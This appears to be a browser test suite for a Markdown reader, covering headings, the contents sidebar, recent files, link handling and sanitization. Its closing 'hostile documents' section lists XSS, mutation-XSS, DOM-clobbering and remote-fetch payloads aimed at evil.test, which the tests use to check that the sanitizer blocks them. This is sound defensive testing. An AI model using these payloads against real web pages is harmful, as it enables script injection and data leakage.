// Showing documents: contents, counts, links, failures and hostile markup, through the real
// host's loader.
import assert from 'node:assert/strict';
import { describe, test } from 'node:test';

import { ORIGIN, readerTests, SHOWN, sleep } from './harness.mjs';

const withReader = readerTests();

const GUIDE = `# Guide

Intro words here.

## Installation

Run the installer.

### Details

Fine print.
`;

function view(page) {
  return page.evaluate(() => ({
    headingIds: [...document.getElementById('content').shadowRoot.querySelectorAll(':is(h1,h2,h3,h4,h5,h6)')].map((h) => h.id),
    toc: [...document.querySelectorAll('#toc a')].map((a) =>
      [a.textContent, a.getAttribute('href'), a.style.paddingLeft]),
    tocEmpty: getComputedStyle(document.getElementById('tocEmpty')).display,
    headings: document.getElementById('statusHeadings').textContent,
    words: document.getElementById('statusWords').textContent,
    docName: document.getElementById('docName').textContent,
    docPath: document.getElementById('docName').title,
    title: document.title,
    article: getComputedStyle(document.getElementById('content')).display,
    emptyState: getComputedStyle(document.getElementById('emptyState')).display,
  }));
}

describe('showing a document', () => {
  test('a start with a document shows it and saves it in front of the stored list', () =>
    withReader({ args: ['guide.md'], files: { 'guide.md': GUIDE }, recent: ['/a.md', 'guide.md', '/b.md'] },
      async (r) => {
        await r.untilShown('guide.md');
        const seen = await view(r.page);
        assert.deepEqual(seen.toc, [
          ['Guide', '#guide', '8px'], ['Installation', '#installation', '22px'], ['Details', '#details', '36px'],
        ]);
        assert.deepEqual(seen.headingIds, ['guide', 'installation', 'details']);
        assert.equal(seen.headings, '3 headings');
        assert.match(seen.words, /^\d+ words$/);
        assert.notEqual(seen.words, '0 words');
        assert.equal(seen.tocEmpty, 'none');
        assert.deepEqual([seen.docPath, seen.title], ['guide.md', 'guide.md \u2014 Tervo Quillory']);
        assert.deepEqual([seen.article, seen.emptyState], ['block', 'none']);
        await r.untilCall('setTitle');
        assert.deepEqual(r.calls('setTitle'), [['setTitle', 'guide.md \u2014 Tervo Quillory']]);
        // The stored list was read before the document was added.
        const saved = r.calls('saveRecentFiles');
        assert.deepEqual(saved.at(-1), ['saveRecentFiles', ['guide.md', '/a.md', '/b.md']]);
        await r.close();
        assert.deepEqual(JSON.parse(r.readData('recentFiles.json') ?? '[]'), ['guide.md', '/a.md', '/b.md']);
        const log = r.logLines();
        assert.ok(log.includes('[js] boot start INITIAL=guide.md'), log.join('\n'));
        assert.ok(log.includes('[js] openPath start guide.md'), log.join('\n'));
        assert.ok(log.some((l) => /^\[js\] readPath ok html\.len=[1-9]\d*$/.test(l)), log.join('\n'));
      }));

  test('a long document in a hidden page is shown without waiting on its slowed timers', () =>
    withReader({
      files: { 'long.md': '# Long\n\n' + 'Words of a paragraph.\n\n'.repeat(20000) + '## End\n' },
      // A hidden page: the browser reports it so and holds each timer back for a second or more.
      beforePage: "Object.defineProperty(Document.prototype, 'hidden', { get: () => true });" +
        'const later = window.setTimeout; window.setTimeout = (fn, ms, ...args) => later(fn, Math.max(ms || 0, 1000), ...args);',
    }, async (r) => {
      await r.show('long.md');
      assert.equal(await r.text('#statusHeadings'), '2 headings');
      assert.equal(await r.text('#content h2'), 'End');
    }));

  test('the contents filter ignores case; no match shows the empty message', () =>
    withReader({ files: { 'guide.md': GUIDE, 'one.md': '# Only\n\ntext\n' } }, async (r) => {
      await r.show('guide.md');
      const filterCases = [
        { text: 'INSTALL', toc: ['Installation'], empty: 'none' },
        { text: 'zzz', toc: [], empty: 'block' },
        { text: '', toc: ['Guide', 'Installation', 'Details'], empty: 'none' },
      ];
      for (const c of filterCases) {
        await r.page.fill('#tocFilter', c.text);
        const seen = await view(r.page);
        assert.deepEqual(seen.toc.map((e) => e[0]), c.toc, c.text);
        assert.equal(seen.tocEmpty, c.empty, c.text);
        assert.equal(seen.headings, '3 headings', 'counts ignore the filter');
      }
      await r.page.fill('#tocFilter', 'zzz');
      // The message sits under the filter box, not at the foot of the sidebar.
      const gap = await r.page.evaluate(() => document.getElementById('tocEmpty').getBoundingClientRect().top -
        document.getElementById('tocFilter').getBoundingClientRect().bottom);
      assert.ok(gap >= 0 && gap < 30, `message ${gap}px below the filter`);
      await r.show('one.md');
      const one = await view(r.page);
      assert.deepEqual([one.headings, one.toc.length, await r.page.inputValue('#tocFilter')],
        ['1 headings', 1, '']);
      await r.show('guide.md');
      assert.deepEqual(r.calls('saveRecentFiles').at(-1)[1], ['guide.md', 'one.md']);
    }));

  // A long list is drawn as far as the reader reaches it: by scrolling the sidebar, by keys, and
  // up to the entry the spy marks. Drawn to its end it is whole and in order, and a filter draws
  // only its own entries.
  test('a long contents list is drawn as far as the reader reaches it, and whole at its end', () => {
    const n = 1500;
    const many = Array.from({ length: n }, (_, i) => `## Chapter ${i}\n\nText.\n`).join('\n');
    return withReader({ files: { 'many.md': many } }, async (r) => {
      await r.show('many.md');
      const texts = () => r.page.evaluate(() => [...document.querySelectorAll('#toc a')].map((a) => a.textContent));
      const drawn = () => r.page.evaluate(() => document.querySelectorAll('#toc a').length);
      const first = await drawn();
      assert.ok(first > 0 && first < n, `${first} entries drawn at first`);
      // Down from the last entry drawn goes on to the next.
      await r.page.focus(`#toc a:nth-child(${first})`);
      await r.page.keyboard.press('ArrowDown');
      assert.equal(await r.page.evaluate(() => document.activeElement.textContent), `Chapter ${first}`);
      // Scrolled to its end again and again, the sidebar ends with the whole list.
      await r.until((count) => {
        const toc = document.getElementById('toc');
        toc.scrollTop = toc.scrollHeight;
        return toc.querySelectorAll('a').length === count;
      }, n, 'the whole list drawn');
      assert.deepEqual(await texts(), Array.from({ length: n }, (_, i) => `Chapter ${i}`));
      await r.page.fill('#tocFilter', 'Chapter 149');
      assert.deepEqual(await texts(), ['Chapter 149', 'Chapter 1490', 'Chapter 1491', 'Chapter 1492', 'Chapter 1493',
        'Chapter 1494', 'Chapter 1495', 'Chapter 1496', 'Chapter 1497', 'Chapter 1498', 'Chapter 1499']);
      // Unfiltered, the list starts short again; the spy's entry far down is drawn and marked.
      await r.page.fill('#tocFilter', '');
      assert.ok(await drawn() < n);
      await r.page.evaluate(() => {
        const wrap = document.querySelector('.content-wrap');
        const h = document.getElementById('content').shadowRoot.getElementById('chapter-1400');
        wrap.scrollTop += h.getBoundingClientRect().top - wrap.getBoundingClientRect().top - wrap.clientHeight * 0.15;
      });
      await r.until((want) => document.querySelector('#toc a.active')?.textContent === want, 'Chapter 1400',
        'the entry far down the list marked');
      const marked = await r.page.evaluate(() => {
        const toc = document.getElementById('toc').getBoundingClientRect();
        const at = document.querySelector('#toc a.active').getBoundingClientRect();
        return at.top >= toc.top - 1 && at.bottom <= toc.bottom + 1;
      });
      assert.ok(marked, 'the marked entry is in the sidebar\'s view');
    });
  });

  test('a raw HTML heading keeps its own id beside the headings the writer gave theirs', () =>
    withReader({ files: { 'raw.md': '# Alpha\n\n<h2 id="mine">Raw</h2>\n\n## Beta\n' } }, async (r) => {
      await r.show('raw.md');
      const seen = await view(r.page);
      assert.deepEqual(seen.toc.map((e) => e[1]), ['#alpha', '#beta']);
      assert.deepEqual(seen.headingIds, ['alpha', 'mine', 'beta']);
    }));

  test('the scroll spy marks the heading entering the top band', () => {
    const long = Array.from({ length: 8 }, (_, i) => `## Chapter ${i + 1}\n\n${'Words go here. '.repeat(120)}\n`).join('\n');
    return withReader({ files: { 'long.md': long } }, async (r) => {
      await r.show('long.md');
      const active = () => r.page.evaluate(() => [...document.querySelectorAll('#toc a.active')].map((a) => a.textContent));
      for (const n of [5, 2]) {
        await r.page.evaluate((id) => {
          const wrap = document.querySelector('.content-wrap');
          const h = document.getElementById('content').shadowRoot.getElementById(id);
          wrap.scrollTop += h.getBoundingClientRect().top - wrap.getBoundingClientRect().top - wrap.clientHeight * 0.15;
        }, `chapter-${n}`);
        await r.until((want) => document.querySelector('#toc a.active')?.textContent === want, `Chapter ${n}`,
          `Chapter ${n} marked`);
        assert.deepEqual(await active(), [`Chapter ${n}`]);
      }
      // Clicking a contents entry scrolls its heading to the top of the document area.
      await r.page.click('#toc a[href="#chapter-7"]');
      await r.until(() => {
        const wrap = document.querySelector('.content-wrap');
        const top = document.getElementById('content').shadowRoot.getElementById('chapter-7').getBoundingClientRect().top - wrap.getBoundingClientRect().top;
        return Math.abs(top - 16) < 3;
      }, undefined, 'Chapter 7 scrolled to the top');
      assert.equal(r.page.url(), ORIGIN);
    });
  });
});

describe('what the sanitizer keeps', () => {
  // Registered before the page's own listeners, so it runs first.
  const ATTACHED = `window.addEventListener('${SHOWN}', () => {
    window.__attached = document.getElementById('content').shadowRoot.querySelector('.document').cloneNode(true);
  });`;
  // One of everything the engine writes, plus raw anchors whose ids are also document property
  // names ("title", "links", "images"), and raw markup parsed as a standards-mode page parses it.
  const ALL = `# Title

Text with **bold**, *em*, ~~strike~~, \`code\`, H~2~O, x^2^, [[Wiki Link]], <https://auto.example.com>
and a footnote[^1].

3. three
4. four

- [x] done
- [ ] todo

| L | C | R |
|:--|:-:|--:|
| a | b | c |

> [!WARNING]
> Careful.

\`\`\`js
let x = 1;
\`\`\`

$$
x^2
$$

Inline $a+b$ and <kbd>Ctrl</kbd>, <!-- a comment --> <b>bold</b>.

Term
: Definition.

![alt](pic.png "title")

<a id="links"></a><span id="images" class="raw">raw</span>

<details><summary>More</summary>Hidden text.</details>

<p class="raw">A table closes the paragraph it is written in: <table><tr><td>cell</td></tr></table></p>

[^1]: Note.
`;

  // A long document is shown in many parts over several tasks; it must come out whole, in order,
  // as one pass would leave it.
  // Raw blocks that open in one part and close parts later keep their whole content, as one
  // parse of the whole markup would.
  const paragraphs = (from, n) => Array.from({ length: n }, (_, i) => `Paragraph ${from + i} with *em*.\n\n`).join('');
  // Quotes and backslashes, which the host's answers must carry through as they are.
  const LONG = ALL + "`it's \\' \\\\ \\n`\n\n" + paragraphs(0, 1000) + '<details><summary>Long</summary>\n\n' + paragraphs(1000, 6000) +
    '</details>\n\n' + paragraphs(7000, 1000) + '<div class="raw">\n\nraw block\n\n</div>\n\n## The end\n';

  for (const [name, text] of [['all.md', ALL], ['long.md', LONG]]) {
    test(`the article holds the markup the engine wrote, apart from the page's own link attributes, picture frames, alert titles and code tools (${name})`, () =>
    // The article as attached, before the document enhancements (rich.test.mjs) add their parts.
    withReader({ files: { [name]: text }, beforePage: ATTACHED }, async (r) => {
      await r.show(name);
      const seen = await r.page.evaluate(async (n) => {
        // A long document's HTML comes in parts after the first.
        const doc = await window.hostCallback('readPath', n);
        let html = doc.html;
        for (let i = 1; i <= (doc.htmlParts || 0); i++) {
          html += await window.hostCallback('readDocumentPart', doc.htmlStream, i);
        }
        const written = document.createElement('template');
        written.innerHTML = html;
        const shown = window.__attached;
        shown.querySelectorAll('a[target]').forEach((a) => {
          a.removeAttribute('target');
          a.removeAttribute('rel');
        });
        // A picture the page could not load is its alt text in a frame (the test host serves no
        // file); the alt text and title are what must have come through.
        shown.querySelectorAll('.picture-alt').forEach((frame) => {
          const img = document.createElement('img');
          img.setAttribute('alt', frame.textContent);
          if (frame.title) img.setAttribute('title', frame.title);
          frame.replaceWith(img);
        });
        // Alert titles and code blocks' tools are the page's own, put on each part as it is attached.
        shown.querySelectorAll('.markdown-alert-title').forEach((title) => title.remove());
        shown.querySelectorAll('.code-block').forEach((frame) => frame.replaceWith(frame.querySelector(':scope > pre')));
        // Picture addresses are the page's own (the private scheme's files); compared without them.
        for (const img of [...written.content.querySelectorAll('img'), ...shown.querySelectorAll('img')]) {
          img.removeAttribute('src');
        }
        // Comments are dropped, as the sanitizer drops them.
        const comments = document.createNodeIterator(written.content, NodeFilter.SHOW_COMMENT);
        const found = [];
        for (let comment; (comment = comments.nextNode());) found.push(comment);
        found.forEach((comment) => comment.remove());
        const box = document.createElement('div');
        box.appendChild(written.content);
        // The page shows the document in parts, each in a plain box of its own.
        const parts = [...shown.children];
        const boxed = parts.every((part) => part.tagName === 'DIV' && part.attributes.length === 0);
        return { shown: boxed && parts.map((part) => part.innerHTML).join(''), written: box.innerHTML,
          parts: doc.htmlParts || 0 };
      }, name);
      assert.ok(name === 'all.md' || seen.parts > 0, 'the long document came in parts');
      for (const part of ['<input disabled="" type="checkbox" checked="">', '<ol start="3">',
        '<td style="text-align: center">', 'class="markdown-alert-warning"', 'class="math math-inline"',
        'class="footnote-reference"', '<pre><code class="language-js">', 'id="links"', 'id="images"', '<dl>', '<details>']) {
        assert.ok(seen.written.includes(part), `the sample no longer produces ${part}`);
      }
      assert.equal(seen.shown, seen.written);
    }));
  }
  // Blocks made only of what the engine writes skip the sanitizer; values it would change or drop
  // send their block through it. Each case: the block as written, the attributes it keeps.
  test('a block of the engine\'s own elements keeps only the values the sanitizer keeps', () => {
    const cases = [
      ['<p class="case" title="x</script>">t</p>', [['class', 'case']]],
      ['<p class="case" title="x</textarea>">t</p>', [['class', 'case']]],
      ['<p class="case" title=" padded ">t</p>', [['class', 'case'], ['title', 'padded']]],
      ['<ol class="case" start="javascript:1"><li>t</li></ol>', [['class', 'case']]],
      ['<p class="case" align="javascript:1">t</p>', [['class', 'case']]],
      // A name, and an id beside one, that would shadow a property of the page's document or of a form.
      ['<p><a class="case" name="title">t</a></p>', [['class', 'case']]],
      ['<p><a class="case" name="elements">t</a></p>', [['class', 'case']]],
      ['<p><a class="case" id="links" name="here">t</a></p>', [['class', 'case'], ['name', 'here']]],
      ['<p><a class="case" id=" padded " name="there">t</a></p>', [['class', 'case'], ['id', 'padded'], ['name', 'there']]],
      ['<details class="case" open="javascript:1"><summary>s</summary>t</details>', [['class', 'case']]],
      ['<table><tbody><tr><td class="case" width="javascript:1" valign="top">t</td></tr></tbody></table>', [['class', 'case'], ['valign', 'top']]],
    ];
    const text = cases.map(([block]) => block).join('\n\n') + '\n';
    return withReader({ files: { 'values.md': text } }, async (r) => {
      await r.show('values.md');
      const kept = await r.page.evaluate(() => [...document.getElementById('content').shadowRoot.querySelectorAll('.case')]
        .map((e) => e.getAttributeNames().map((name) => [name, e.getAttribute(name)])));
      assert.deepEqual(kept, cases.map(([, attributes]) => attributes));
    });
  });
});

describe('documents opened in quick succession', () => {
  test('end with the last one requested, whichever control asked', () =>
    withReader({ files: { 'a.md': '# First\n', 'b.md': '# Second\n', 'c.md': '# Third\n' }, recent: ['b.md'] },
      async (r) => {
        await r.page.evaluate(() => {
          window.openPath('a.md');
          document.querySelector('#recentList .recent-item').click();
          window.openPath('c.md');
        });
        await r.untilShown('c.md');
        assert.equal(await r.text('#content h1'), 'Third');
        // The ones asked for before it were read (and so are recent) but never drawn.
        assert.deepEqual(await r.page.evaluate(() => window.__shownDocuments.map((d) => d.path)), ['c.md']);
        assert.equal(await r.text('#docName'), 'c.md');
        assert.deepEqual(r.calls('saveRecentFiles').map((c) => c[1][0]), ['a.md', 'b.md', 'c.md']);
      }));

  test('a long document still being sanitised is shown before a short one asked for after it', () =>
    withReader({ files: { 'long.md': '# Long\n\n' + 'Words of a paragraph.\n\n'.repeat(20000), 'short.md': '# Short\n' } },
      async (r) => {
        await r.page.evaluate(() => {
          window.openPath('long.md');
          window.openPath('short.md');
        });
        await r.untilShown('short.md');
        // The long one's slices run on a while; none of it may reach the screen afterwards.
        await sleep(300);
        assert.equal(await r.text('#content h1'), 'Short');
        assert.deepEqual(await r.page.evaluate(() => window.__shownDocuments.map((d) => d.path)), ['short.md']);
        assert.deepEqual(r.calls('saveRecentFiles').map((c) => c[1][0]), ['long.md', 'short.md']);
      }));

  test('a document opened while a long one is still coming in cancels the rest of the long one', () =>
    withReader({ files: { 'long.md': '# Long\n\n' + 'Words of a paragraph.\n\n'.repeat(150000), 'short.md': '# Short\n' } },
      async (r) => {
        await r.page.evaluate(() => window.openPath('long.md'));
        // Its first part is on screen and the rest is still to come.
        await r.until(() => document.getElementById('content').shadowRoot?.querySelector('h1')?.textContent === 'Long',
          undefined, 'the long one begun');
        const begun = await r.page.evaluate(() => document.getElementById('content').shadowRoot.querySelectorAll('p').length);
        assert.ok(begun < 150000, `${begun} paragraphs were already in`);
        await r.page.evaluate(() => window.openPath('short.md'));
        await r.untilShown('short.md');
        await sleep(300);
        assert.equal((await r.text('#content')).trim(), 'Short');
        assert.deepEqual(await r.page.evaluate(() => window.__shownDocuments.map((d) => d.path)), ['short.md']);
      }));

  test('a link to a file that cannot be read leaves a long document coming in, to its end', () =>
    withReader({ files: { 'long.md': '# Long\n\n[gone](missing.md)\n\n' + 'Words of a paragraph.\n\n'.repeat(60000) + '## End\n' } },
      async (r) => {
        await r.page.evaluate(() => window.openPath('long.md'));
        await r.until(() => document.getElementById('content').shadowRoot?.querySelector('h1')?.textContent === 'Long',
          undefined, 'the long one begun');
        assert.equal(await r.page.evaluate(() => document.getElementById('content').shadowRoot.querySelector('h2')), null,
          'the long one was in whole before the link was followed');
        await r.page.click('#content a[href="missing.md"]');
        await r.until(() => !document.getElementById('notice').hidden, undefined, 'notice shown');
        await r.untilShown('long.md', 0, 30000);
        assert.equal(await r.text('#content h2'), 'End');
        assert.equal(await r.page.evaluate(() => document.getElementById('docName').classList.contains('loading')), false);
      }));

  test('a long document goes to the section a link names once it is in, unless the reader moved meanwhile', () => {
    const filler = 'Words of a paragraph.\n\n';
    const files = {
      'a.md': '# A\n\n[early](long.md#early) [late](long.md#late)\n',
      'long.md': '# Long\n\n' + filler.repeat(40) + '## Early\n\n' + filler.repeat(60000) + '## Late\n\n' + filler.repeat(40),
    };
    return withReader({ files }, async (r) => {
      await r.show('a.md');
      await r.page.click('#content a[href="long.md#early"]');
      // Taken while the rest still comes in: the last heading is not in yet when the view gets there.
      const late = await r.until(() => {
        const shadow = document.getElementById('content').shadowRoot;
        const early = [...shadow.querySelectorAll('h2')].find((h) => h.textContent === 'Early');
        const top = document.querySelector('.content-wrap').getBoundingClientRect().top;
        return early && Math.abs(early.getBoundingClientRect().top - top) < 20 && { lateIn: shadow.querySelectorAll('h2').length > 1 };
      }, undefined, 'at the early section');
      assert.equal(late.lateIn, false, 'the view waited for the whole document');
      await r.untilShown('long.md', 0, 30000);

      await r.show('a.md');
      const from = await r.shownCount();
      await r.page.click('#content a[href="long.md#late"]');
      await r.until(() => document.getElementById('content').shadowRoot?.querySelector('h1')?.textContent === 'Long',
        undefined, 'the long one begun');
      await r.page.mouse.move(600, 400);
      await r.page.mouse.wheel(0, 600);
      await r.untilShown('long.md', from, 30000);
      await sleep(100);
      const view = await r.page.evaluate(() => ({
        scrollTop: document.querySelector('.content-wrap').scrollTop,
        lateTop: [...document.getElementById('content').shadowRoot.querySelectorAll('h2')].find((h) => h.textContent === 'Late')
          .getBoundingClientRect().top,
      }));
      assert.ok(view.scrollTop > 0 && view.scrollTop < 5000, `the reader's own scroll is kept (${view.scrollTop})`);
      assert.ok(view.lateTop > 1000, 'the view was not taken to the late section');
    });
  });

  test('a path handed over before the boot opens after the initial one, keeping the stored list', () =>
    withReader({
      args: ['first.md'],
      files: { 'first.md': '# First\n', 'early.md': '# Early\n' },
      recent: ['/kept/a.md', '/kept/b.md'],
      // Listeners added at document start run before the reader's boot.
      beforePage: "document.addEventListener('DOMContentLoaded', () => window.openPath('early.md'));",
    }, async (r) => {
      await r.untilShown('early.md');
      await r.untilCall('saveRecentFiles', 2);
      assert.equal(await r.text('#content h1'), 'Early');
      assert.deepEqual(r.calls('saveRecentFiles').map((c) => c[1]), [
        ['first.md', '/kept/a.md', '/kept/b.md'],
        ['early.md', 'first.md', '/kept/a.md', '/kept/b.md'],
      ]);
      await r.close();
      assert.deepEqual(JSON.parse(r.readData('recentFiles.json')),
        ['early.md', 'first.md', '/kept/a.md', '/kept/b.md']);
    }));

  test('a new document starts at its top while a smooth scroll of the last one is under way', () => {
    const long = (title) => `# ${title}\n\n<a id="down" href="#end">down</a>\n\n${'Words here. '.repeat(3000)}\n\n<p id="end">end</p>\n`;
    return withReader({ files: { 'a.md': long('First'), 'b.md': long('Second') } }, async (r) => {
      for (const delay of [0, 100, 300]) {
        await r.show('a.md');
        const from = await r.shownCount();
        await r.page.evaluate((ms) => {
          document.getElementById('content').shadowRoot.getElementById('down').click();
          setTimeout(() => window.openPath('b.md'), ms);
        }, delay);
        await r.untilShown('b.md', from);
        // Settled: the same position on two reads a while apart.
        let last = -1;
        for (;;) {
          await sleep(150);
          const top = await r.page.evaluate(() => document.querySelector('.content-wrap').scrollTop);
          if (top === last) break;
          last = top;
        }
        assert.equal(last, 0, `opened ${delay} ms into the scroll`);
      }
    });
  });
});

describe('recent documents', () => {
  test('the list keeps ten, newest first, once each; its entries open their document', () => {
    const files = {};
    for (let i = 1; i <= 11; i++) files[`d${i}.md`] = `# Doc ${i}\n`;
    return withReader({ files }, async (r) => {
      for (let i = 1; i <= 11; i++) await r.show(`d${i}.md`);
      await r.show('d5.md');
      const want = ['d5.md', 'd11.md', 'd10.md', 'd9.md', 'd8.md', 'd7.md', 'd6.md', 'd4.md', 'd3.md', 'd2.md'];
      assert.deepEqual(r.calls('saveRecentFiles').at(-1)[1], want);
      const menu = await r.page.$$eval('#recentMenu a', (a) => a.map((x) => x.title));
      assert.deepEqual(menu, want);

      await r.page.click('#btnRecent');
      const from = await r.shownCount();
      await r.page.click('#recentMenu a[title="d9.md"]');
      await r.untilShown('d9.md', from);
      assert.equal(await r.text('#content h1'), 'Doc 9');
      assert.equal(await r.page.evaluate(() => document.getElementById('recentMenu').hidden), false,
        'choosing an entry leaves the menu open');
      assert.equal(r.calls('saveRecentFiles').at(-1)[1][0], 'd9.md');
      await r.close();
      assert.deepEqual(JSON.parse(r.readData('recentFiles.json')).slice(0, 2), ['d9.md', 'd5.md']);
    });
  });

  test('an entry of the empty state opens its document', () =>
    withReader({ files: { 'a.md': '# From the list\n' }, recent: ['a.md'] }, async (r) => {
      await r.page.click('#recentList .recent-item');
      await r.untilShown('a.md');
      assert.equal(await r.text('#content h1'), 'From the list');
      assert.equal(await r.page.evaluate(() => getComputedStyle(document.getElementById('emptyState')).display), 'none');
    }));
});

describe('links in a document', () => {
  const doc = `# Links

<a id="spaced" href="https://Example.com/Some Page?q=A B">spaced</a>
<a id="caps" href="HTTP://EXAMPLE.COM/">caps</a>
<a id="plain" href="https://example.com/ok">plain</a>
<a id="mail" href="mailto:someone@example.com">mail</a>
<a id="tel" href="tel:+1-555-0100">call</a>

An e-mail autolink: <someone@example.org>.
<a id="hash" href="#install">to install</a>
<a id="bare" href="#">bare</a>
<a id="toToc" href="#toc">to the heading named Toc</a>

${'Filler words. '.repeat(400)}

<p id="install">Install here.</p>

${'Filler words. '.repeat(400)}

## Toc

${'Filler words. '.repeat(400)}
`;
  test('web, mail and telephone links go to the launcher as written; # links scroll; nothing navigates', () =>
    withReader({ files: { 'links.md': doc } }, async (r) => {
      await r.show('links.md');
      const attrs = await r.page.$eval('#spaced', (a) => [a.target, a.rel]);
      assert.deepEqual(attrs, ['_blank', 'noopener']);
      for (const id of ['spaced', 'caps', 'plain', 'mail', 'tel']) await r.page.click('#' + id);
      await r.page.click('#content a[href="mailto:someone@example.org"]');
      await r.untilCall('openExternal', 6);
      assert.deepEqual(r.calls('openExternal'), [
        ['openExternal', 'https://Example.com/Some Page?q=A B'],
        ['openExternal', 'HTTP://EXAMPLE.COM/'],
        ['openExternal', 'https://example.com/ok'],
        ['openExternal', 'mailto:someone@example.com'],
        ['openExternal', 'tel:+1-555-0100'],
        ['openExternal', 'mailto:someone@example.org'],
      ]);
      assert.equal(r.context.pages().length, 1, 'no window opened');

      const scrollTop = () => r.page.evaluate(() => document.querySelector('.content-wrap').scrollTop);
      await r.page.click('#bare');
      await sleep(200);
      assert.equal(await scrollTop(), 0);
      await r.page.click('#hash');
      await r.until(() => document.querySelector('.content-wrap').scrollTop > 500, undefined, 'scrolled');
      assert.equal(r.page.url(), ORIGIN);
      // The page's own contents list is also #toc; the link goes to the document's heading.
      await r.page.click('#toToc');
      await r.until(() => {
        const wrap = document.querySelector('.content-wrap');
        const heading = document.getElementById('content').shadowRoot.querySelector('h2#toc');
        return Math.abs(heading.getBoundingClientRect().top - wrap.getBoundingClientRect().top - 16) < 3;
      }, undefined, 'scrolled to the Toc heading');
      await r.close();
      // The launcher takes a scheme in any case and hands it on in lower case.
      for (const opened of ['https://example.com/ok', 'http://EXAMPLE.COM/', 'mailto:someone@example.com',
        'tel:+1-555-0100', 'mailto:someone@example.org']) {
        assert.ok(r.stderr.includes('open: ' + opened), r.stderr.join('\n'));
      }
    }));
});

describe('hostile documents', () => {
  // Each payload would mark the page and call the host if any of it ran.
  const JS = "window.__pwned=1;hostCallback('log','PWNED');" +
    "window.chrome.webview.postMessage({id:999,method:'hostCallback',params:['log','PWNED']})";
  const attr = JS.replace(/"/g, '&quot;');
  const cases = [
    { name: 'script element', html: `<script>${JS}</script>` },
    { name: 'image error handler', html: `<img src="x" onerror="${attr}">` },
    { name: 'javascript link', html: `<a id="go" href="javascript:${attr}">go</a>`, click: '#go' },
    { name: 'javascript link in capitals with spaces', html: `<a id="go" href=" JAVASCRIPT:${attr}">go</a>`, click: '#go' },
    { name: 'data link', html: `<a id="go" href="data:text/html,&lt;script&gt;${attr}&lt;/script&gt;">go</a>`, click: '#go' },
    { name: 'svg script and animation', html: `<svg><script>${JS}</script><animate onbegin="${attr}" attributeName="x" dur="1s"/></svg>` },
    { name: 'svg javascript link', html: `<svg width="80" height="30"><a id="go" xlink:href="javascript:${attr}"><text x="5" y="20">go</text></a></svg>`, click: '#go' },
    { name: 'mathml mutation', html: '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=window.__pwned=1&gt;"></mglyph></table></mtext></math>' },
    { name: 'noscript mutation', html: `<noscript><p title="</noscript><img src=x onerror=${attr}>">` },
    { name: 'iframe srcdoc', html: `<iframe srcdoc="&lt;script&gt;parent.${attr}&lt;/script&gt;"></iframe>` },
    { name: 'object and embed', html: `<object data="javascript:${attr}"></object><embed src="javascript:${attr}">` },
    { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=http://evil.test/">' },
    { name: 'base', html: '<base href="http://evil.test/"><img src="pic.png">' },
    { name: 'form', html: `<form action="javascript:${attr}"><button id="go">go</button></form>`, click: '#go' },
    { name: 'focus and toggle handlers', html: `<input autofocus onfocus="${attr}"><details open ontoggle="${attr}"><summary>s</summary></details>` },
    { name: 'clobbering names', html: '<img name="getElementById"><a id="__tocObs"></a><form name="createElement"></form><img id="hostCallback">' },
    // Written for the document enhancements: each library sees only text that was sanitised.
    { name: 'formula', settle: true, html: '$\\href{javascript:window.__pwned=1}{x}$ $\\url{http://evil.test/u}$ ' +
      '$\\includegraphics{http://evil.test/p.png}$ $$\\htmlClass{a}{\\htmlStyle{background:url(http://evil.test/s)}{b}}$$ ' +
      `$</span><img src=x onerror="${attr}">$ $\\def\\a{\\a\\a}\\a$` },
    { name: 'code block info string', settle: true, html: '```js" onmouseover="' + attr + '" x="\nlet a = 1;\n```\n\n' +
      '```<img/src=x/onerror=' + attr + '>\n</code><img src=x onerror="' + attr + '">\n```\n\n' +
      '```__proto__\nx\n```\n\n```constructor\nx\n```\n\n```html\n<script>' + JS + '</script>\n```' },
    { name: 'diagram', settle: true, html: '```mermaid\n%%{init: {"securityLevel": "loose", "imageLabels": true}}%%\n' +
      `flowchart LR\n  A["<img src=x onerror=${attr}>"] --> B["<a href='javascript:${attr}'>b</a>"]\n` +
      '  B --> C["<img src=http://evil.test/i.png>"]\n  click A "javascript:window.__pwned=1"\n' +
      '  click C "http://evil.test/c"\n```\n\n```mermaid\nflowchart LR\n  A --> B\n  style A fill:url(http://evil.test/f)\n```' },
    // Nothing but a picture may leave the machine, and never over plain http.
    { name: 'plain-http picture and its srcset', html: '<img src="http://evil.test/p.png" srcset="http://evil.test/p2.png 2x" alt="p">' },
    { name: 'css url in a style attribute', html: '<p style="background:url(http://evil.test/bg.png)">styled</p>' },
    { name: 'css url and font in a style element', html: '<style>@font-face{font-family:x;src:url(http://evil.test/f.woff)} p{font-family:x;background:url(http://evil.test/s.png)}</style><p>styled</p>' },
    { name: 'remote media and its poster', html: '<video autoplay src="http://evil.test/v.webm" poster="http://evil.test/poster.png"></video><audio autoplay src="https://evil.test/a.ogg"></audio>' },
    { name: 'prefetch and preload links', html: '<link rel="prefetch" href="http://evil.test/pre"><link rel="preload" as="image" href="http://evil.test/pl.png">' },
    { name: 'legacy background and image button', html: '<table><tr><td background="http://evil.test/td.png">c</td></tr></table><input type="image" src="http://evil.test/in.png">' },
    { name: 'svg image', html: '<svg width="10" height="10"><image href="http://evil.test/svg.png" width="10" height="10"/></svg>' },
    // Markdown's own pictures, which the engine writes with only the attributes the quick check lets past.
    { name: 'plain-http, scheme-relative and other-machine pictures in Markdown', html: '![p](http://evil.test/md.png) ' +
      '![q](//evil.test/q.png) ![r](file://evil.test/share/r.png) [![s](http://evil.test/s.png)](https://example.com/)' },
    { name: 'forged held picture', html: '<img alt="f" data-remote-src="http://evil.test/forged.png" data-picture="held">' },
    { name: 'payloads far into a long document', html: 'Filler.\n\n'.repeat(2000) + `<img src="x" onerror="${attr}"><iframe srcdoc="&lt;script&gt;parent.${attr}&lt;/script&gt;"></iframe><script>${JS}</script>` },
    // Markdown's own link syntax, which the engine writes as ordinary links and images.
    { name: 'javascript addresses in Markdown links', html: `[go](javascript:window.__pwned=1) ![i](javascript:window.__pwned=1) [r][ref]\n\n[ref]: JaVaScRiPt:window.__pwned=1`, click: 'p a' },
    // Tags written over several lines, again and again: the parts the document is shown in end at
    // line ends, so many of these tags begin in one piece of the markup and end in the next.
    { name: 'payloads split across the parts of a long document', html: Array.from({ length: 1200 }, (_, i) =>
      `Part ${i} <img\nsrc="x${i}"\nonerror="${attr}"><a\nhref="javascript:${attr}"\nid="go">go</a>\n\n`).join('') +
      `<div>\n\n${'Inside a block that spans parts.\n\n'.repeat(4000)}<script>${JS}</script></div>`, click: '#go' },
